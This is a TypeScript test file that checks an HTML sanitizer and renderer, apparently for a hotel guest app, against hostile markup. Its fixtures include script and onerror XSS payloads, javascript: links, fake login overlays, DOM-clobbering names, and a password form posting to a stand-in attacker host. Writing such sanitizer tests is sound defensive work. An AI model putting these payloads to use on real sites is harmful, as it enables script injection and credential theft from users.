import { render } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { renderHTML } from './render-html';
import { sanitizeHtml } from './sanitize-html';

describe('renderHTML', () => {
  const show = (html: string) => render(renderHTML(html)).container.firstElementChild as HTMLElement;

  it('shows markup as formatted content', () => {
    expect(show('<p>Hello <b>guest</b></p>').innerHTML).toBe('<p>Hello <b>guest</b></p>');
  });

  it.each([
    ['<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  ])('removes what can run from %j', (html, expected) => {
    expect(show(html).innerHTML).toBe(expected);
  });

  it('keeps a link that opens a new window from reaching back', () => {
    const link = show('<a href="https://example.org" target="_blank">x</a>').querySelector('a');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });
});

describe('sanitizeHtml on markup from the backend', () => {
  it.each([
    ['a style element', '<style>body{display:none}</style><p>a</p>', '<p>a</p>'],
    ['a style element inside a picture', '<svg><style>*{opacity:0}</style></svg><p>a</p>', '<svg></svg><p>a</p>'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>a</p>', '<p>a</p>'],
    [
      'a layer over the page',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Log in again</div>',
      '<div>Log in again</div>',
    ],
    ['a style on a picture', '<img src="x.png" style="position:fixed;top:0;width:100vw">', '<img src="x.png">'],
    ['a class of the app', '<div class="ion-page">x</div>', '<div>x</div>'],
    [
      'a password form posting to another site',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Log in</button></form>',
      'Log in',
    ],
    ['a field outside a form', '<p>PIN <input name="pin" autofocus></p>', '<p>PIN </p>'],
    ['a text area', '<textarea name="card">x</textarea>', 'x'],
    ['a choice', '<select name="s"><option>a</option></select>', 'a'],
    ['a button sending another form', '<button form="login" formaction="https://evil.example/">Go</button>', 'Go'],
    [
      'a popover drawn over the page',
      '<div popover><img src="x.png" width="4013" height="4016"></div>',
      '<div><img src="x.png" width="4013" height="4016"></div>',
    ],
    [
      'a dialog box',
      '<dialog open><p>Your session expired — Log in again</p></dialog>',
      '<p>Your session expired — Log in again</p>',
    ],
    ["an id taking the place of the app's element", '<div id="checkout-modal">x</div>', '<div>x</div>'],
    [
      'a name clobbering the document',
      '<img src="x.png" name="getElementById"><a name="top">x</a>',
      '<img src="x.png"><a>x</a>',
    ],
  ])('drops %s', (_case, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it.each([
    '<h2>Welcome</h2><p>Check-in from <strong>15:00</strong>, check-out until <em>11:00</em>.</p>',
    '<ul><li>Spa</li><li>Pool</li></ul><ol><li>First</li></ol>',
    '<p>Line one<br>line two</p>',
    '<img src="https://example.org/lake.jpg" alt="Lake">',
    '<table><tbody><tr><td>Breakfast</td><td>7–10</td></tr></tbody></table>',
    '<a href="https://example.org/spa">Spa</a>',
    '<a href="tel:+43123">Call</a> <a href="mailto:desk@example.org">Write</a>',
  ])('keeps formatted text %j as it is', (html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });
});
